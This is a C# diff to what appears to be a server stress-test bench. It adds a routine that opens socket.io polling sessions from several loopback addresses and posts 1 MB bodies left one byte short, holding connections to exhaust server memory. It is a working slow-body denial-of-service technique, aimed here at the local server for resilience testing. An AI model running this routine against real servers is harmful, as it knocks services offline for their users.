@@ -4,6 +4,7 @@ using System.Net.Http.Json;
 using System.Net.Sockets;
 using System.Text;
 using System.Text.Json;
+using System.Text.RegularExpressions;
 using static Keyfall.Bench.AttackSockets;
 
 namespace Keyfall.Bench;
@@ -12,7 +13,7 @@ namespace Keyfall.Bench;
 /// Attacks on the server's memory and its database thread with request bodies: bodies left one byte short, reads of a
 /// profile made to be costly, and posts of large screenshots that are no pictures. Each runs until it is stopped.
 /// </summary>
-internal static class BodyAttacks
+internal static partial class BodyAttacks
 {
     public const int Megabyte = 1 << 20;
 
@@ -142,6 +143,46 @@ internal static class BodyAttacks
         })).ContinueWith(_ => client.Dispose(), TaskScheduler.Default);
     }
 
+    /// <summary>
+    /// From each of four addresses, this many connections each open a battle session on polling, which needs no account,
+    /// and post to it a body announced as 1 MB with all of it but its last byte, and wait; a second after its end, do it again.
+    /// </summary>
+    public static Task UnfinishedPollingPosts(int port, int perAddress, CancellationToken stop) =>
+        Task.WhenAll(Enumerable.Range(0, 4 * perAddress).Select(n => Task.Run(async () =>
+        {
+            var from = $"127.0.43.{1 + (n % 4)}";
+            var body = new byte[Megabyte - 1];
+            body.AsSpan().Fill((byte)'4');
+            while (!stop.IsCancellationRequested)
+            {
+                using var socket = new Socket(SocketType.Stream, ProtocolType.Tcp);
+                try
+                {
+                    socket.Bind(new IPEndPoint(IPAddress.Parse(from), 0));
+                    await socket.ConnectAsync(IPAddress.Loopback, port, stop);
+                    await socket.SendAsync("GET /socket.io/?EIO=4&transport=polling HTTP/1.1\r\nHost: x\r\n\r\n"u8.ToArray(), stop);
+                    var answer = new byte[4096];
+                    var read = await socket.ReceiveAsync(answer, stop);
+                    var sid = SessionId().Match(Encoding.ASCII.GetString(answer, 0, read)).Groups[1].Value;
+                    if (sid.Length > 0)
+                    {
+                        await socket.SendAsync(Encoding.ASCII.GetBytes(
+                            $"POST /socket.io/?EIO=4&transport=polling&sid={sid} HTTP/1.1\r\nHost: x\r\n" +
+                            $"Content-Type: text/plain;charset=UTF-8\r\nContent-Length: {Megabyte}\r\n\r\n"), stop);
+                        await socket.SendAsync(body, stop);
+                        while (await socket.ReceiveAsync(answer, stop) > 0)
+                        {
+                        }
+                    }
+                }
+                catch (Exception error) when (error is SocketException or OperationCanceledException)
+                {
+                    // Closed or refused on the way, or stopped.
+                }
+                await Task.Delay(1000, CancellationToken.None);
+            }
+        })));
+
     /// <summary>Gives the player the permission to post screenshots.</summary>
     public static void AllowPosts(string url, string from, string accessToken)
     {
@@ -178,4 +219,7 @@ internal static class BodyAttacks
             await Task.Delay(200, CancellationToken.None);
         }
     }
+
+    [GeneratedRegex("\"sid\":\"([^\"]+)\"")]
+    private static partial Regex SessionId();
 }
